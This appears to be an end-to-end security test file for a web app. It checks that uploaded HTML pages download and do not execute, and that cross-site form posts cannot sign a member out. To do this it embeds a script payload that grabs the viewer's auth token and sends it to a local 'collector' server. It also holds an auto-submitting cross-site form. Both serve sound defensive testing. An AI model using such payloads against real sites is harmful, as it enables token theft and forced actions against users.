/*
 * Two tests set up a small web server as a foreign site and check that it gains nothing from a
 * signed-in member. In the first, an uploaded page must arrive as a download, and the server's
 * list of requests would reveal a script that ran. In the second, the server's page posts a form
 * to the app's sign-out address, which must be refused with the session intact.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, signUpThroughApi, test, uniqueEmail } from './support/fixtures';

/** Another site on a port of its own: it serves one page and records what reaches it. */
async function otherSite(page = '') {
  const received: string[] = [];
  const server = http.createServer((request, response) => {
    received.push(request.url ?? '');
    response.writeHead(200, { 'content-type': 'text/html', 'access-control-allow-origin': '*' });
    response.end(page);
  });
  // Port 0 lets the system pick a free port, so tests running side by side do not collide. The
  // address can be read only once the server is listening, hence the wait.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { url, received, close: () => new Promise<void>((resolve) => server.close(() => resolve())) };
}

test('an uploaded page opened by a signed-in member is a download: its script never runs on the app\'s origin', async ({ page, backend }) => {
  const collector = await otherSite();
  // The uploader: a second member with a page that would hand the viewer's token to its site.
  const attacker = await (
    await fetch(`${backend.url}/__/auth/accounts`, {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ email: uniqueEmail('uploader'), password: 'secret-123' }),
    })
  ).json();
  const steal = `<script>fetch('/__/auth/token',{method:'POST'}).then(r=>r.text()).then(t=>fetch('${collector.url}/steal?'+encodeURIComponent(t)))</script>`;
  // The object is declared as text/html, the type a browser would normally show as a page, so the
  // download cannot be put down to an unknown type.
  const put = await fetch(`${backend.url}/__/storage/o/users/${attacker.user.uid}/uploads/invite.html`, {
    method: 'PUT',
    headers: { authorization: `Bearer ${attacker.idToken}`, 'content-type': 'application/octet-stream', 'x-object-content-type': 'text/html' },
    body: `<!doctype html><title>Invite</title>${steal}`,
  });
  const { downloadUrl } = await put.json();

  await signUpThroughApi(page);
  const download = page.waitForEvent('download');
  // A navigation that turns into a download makes goto reject, which is expected here; the
  // download event carries the result.
  await page.goto(downloadUrl).catch(() => undefined);
  expect((await download).suggestedFilename()).toBe('invite.html');
  expect(collector.received).toEqual([]);
  await collector.close();
});

test('another site\'s form cannot sign a member out', async ({ page, backend }) => {
  await signUpThroughApi(page);
  // The page's request context shares its cookies, so this asks the backend itself whether the
  // session still stands.
  const signedIn = async () => (await (await page.request.post('/__/auth/token')).json()).user !== null;
  expect(await signedIn()).toBe(true);
  // A plain form post is sent without a preflight request, so the browser does not hold it back
  // and the refusal has to come from the backend.
  const site = await otherSite(
    `<form method="post" action="${backend.url}/__/auth/sign-out" enctype="text/plain"><input name="a" value="b"></form>` +
      '<script>document.forms[0].submit()</script>',
  );
  // The member visits the other site (127.0.0.1, the app is on localhost): its page posts the form.
  const answered = page.waitForResponse((response) => response.url().endsWith('/__/auth/sign-out'));
  await page.goto(site.url);
  expect((await answered).status()).toBe(403);
  expect(await signedIn()).toBe(true);
  await site.close();
});
